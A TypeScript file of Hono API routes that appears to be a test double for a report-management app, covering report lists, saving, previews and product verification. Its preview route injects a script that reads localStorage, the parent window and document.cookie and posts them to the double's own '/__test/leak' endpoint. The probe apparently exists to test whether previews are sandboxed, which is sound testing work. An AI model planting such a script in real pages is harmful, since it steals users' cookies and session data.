import type { Context, Hono } from 'hono';
import { fail, idOf, isMap, jsonBody, now, page, text } from '../respond';
import type { JsonMap } from '../db';
import { state } from '../state';
import { reportPage } from '../report_page';

function reportOf(c: Context, param = 'id'): JsonMap | undefined {
  const id = idOf(c.req.param(param));
  return state.db.reports.find((r) => r.id === id);
}

const noReport = (c: Context) => fail(c, 'The report was not found', 404);

/** The names and numbers of the report's products, as the "product" search looks in them. */
function productWords(r: JsonMap): string {
  const order = isMap(r.order) ? r.order : {};
  const products = Array.isArray(order.product) ? order.product : [];
  return products.flatMap((p) => (isMap(p) ? [text(p.name), text(p.number)] : [])).join(' ').toLowerCase();
}

function firstDate(r: JsonMap): string {
  return Array.isArray(r.dates) ? text(r.dates[0]) : '';
}

/** Reports: lists, one report, save and submit, preview, supplements and raw-data verification. */
export function reportRoutes(api: Hono): void {
  api.get('/report', (c) => {
    const q = c.req.query();
    // A list of statuses may come as the key repeated or with brackets.
    const statuses = [...(c.req.queries('status') ?? []), ...(c.req.queries('status[]') ?? [])];
    // Reports seeded only for a task's detail ("listed" false) stay out of the lists.
    let rows = state.db.reports.filter((r) => r.listed !== false && (statuses.length === 0 || statuses.includes(text(r.status))));
    // "search" looks in the report number, "product" in the product names and numbers.
    const search = text(q.search).toLowerCase();
    if (search) rows = rows.filter((r) => text(r.number).toLowerCase().includes(search));
    const product = text(q.product).toLowerCase();
    if (product) rows = rows.filter((r) => productWords(r).includes(product));
    // "task.dates,ASC" or "task.dates,DESC", as the app sends it; the order is read in any case.
    const [sortKey, order] = text(q.sort).split(',');
    if (sortKey === 'task.dates') {
      const sign = text(order).toLowerCase() === 'desc' ? -1 : 1;
      rows = [...rows].sort((a, b) => firstDate(a).localeCompare(firstDate(b)) * sign);
    }
    return c.json(page(rows, q));
  });

  api.get('/report/:id', (c) => {
    const r = reportOf(c);
    if (!r) return noReport(c);
    // The storage host is a path of the double itself, on whatever origin it was asked under.
    const policy = isMap(r.uploadPolicy) && typeof r.uploadPolicy.host === 'string' ? r.uploadPolicy : undefined;
    if (!policy) return c.json(r);
    const host = text(policy.host).replace('{origin}', new URL(c.req.url).origin);
    return c.json({ ...r, uploadPolicy: { ...policy, host } });
  });

  // Save and submit both store what they are given; the submission's workflow step moves the status.
  api.put('/report/:id', async (c) => {
    const r = reportOf(c);
    if (!r) return noReport(c);
    const b = await jsonBody(c);
    if (b.content !== undefined && !isMap(b.content)) return fail(c, 'content must be an object', 422);
    for (const [k, v] of Object.entries(b)) {
      if (['id', 'status', 'template', 'task', 'order'].includes(k)) continue;
      // Content keys merge into what is stored, so a save of one key keeps the others.
      if (k === 'content' && isMap(v) && isMap(r.content)) r.content = { ...r.content, ...v };
      else r[k] = v;
    }
    r.updatedAt = now();
    // The submission sends the whole report with its support files; a save sends the content only.
    if (Array.isArray(b.supportFiles) && !state.db.submittedReports.includes(idOf(r.id))) state.db.submittedReports.push(idOf(r.id));
    return c.json(r);
  });

  api.post('/report/:id/preview', async (c) => {
    const r = reportOf(c);
    if (!r) return noReport(c);
    const b = await jsonBody(c);
    const origin = new URL(c.req.url).origin;
    // The page tries what a hostile report could: the app's storage, its window and its cookies,
    // and tells the double what it got.
    const probe = `<script>(function(){var got={};` +
      `try{got.localStorage=Object.keys(localStorage).length}catch(e){got.localStorage='blocked'}` +
      `try{got.parent=String(parent.document.title)}catch(e){got.parent='blocked'}` +
      `try{got.cookie=document.cookie}catch(e){got.cookie='blocked'}` +
      `got.origin=String(location.origin);` +
      `fetch(${JSON.stringify(`${origin}/__test/leak`)},{method:'POST',body:JSON.stringify({preview:got})}).catch(function(){});` +
      `})()</script>`;
    return c.html(reportPage(r, isMap(b.content) ? b.content : {}, origin, probe));
  });

  api.put('/report/:id/product', async (c) => {
    const r = reportOf(c);
    if (!r) return noReport(c);
    const products = (await jsonBody(c)).products;
    if (!Array.isArray(products)) return fail(c, 'products is required');
    // The supplementary fields land on the report's own product records.
    for (const given of products) {
      if (!isMap(given)) continue;
      for (const s of Array.isArray(r.standards) ? r.standards : []) {
        for (const p of isMap(s) && Array.isArray(s.products) ? s.products : []) if (isMap(p) && p.id === given.id) Object.assign(p, given);
      }
    }
    r.infoSupplementedAt = now();
    return c.json({ id: r.id ?? 0, infoSupplementedAt: r.infoSupplementedAt });
  });

  api.get('/report/:id/product/verification/filed', (c) => (reportOf(c) ? c.json(state.db.verification) : noReport(c)));

  api.post('/report/:rid/:pid/rawDate/verification', async (c) => {
    const r = reportOf(c, 'rid');
    if (!r) return noReport(c);
    const pid = idOf(c.req.param('pid'));
    const standards = Array.isArray(r.standards) ? r.standards : [];
    const known = standards.some((s) => isMap(s) && Array.isArray(s.products) && s.products.some((p) => isMap(p) && p.id === pid));
    if (!known) return fail(c, 'The product is not part of this report', 404);
    const b = await jsonBody(c);
    if (!text(b.field) || !text(b.fileResourceURL)) return fail(c, 'field and fileResourceURL are required');
    const reasons = state.db.verificationReasons ?? {};
    const reason = Object.hasOwn(reasons, text(b.field)) ? reasons[text(b.field)] : '';
    return c.json(reason === null ? { field: text(b.field) } : { field: text(b.field), errorReason: reason });
  });
}
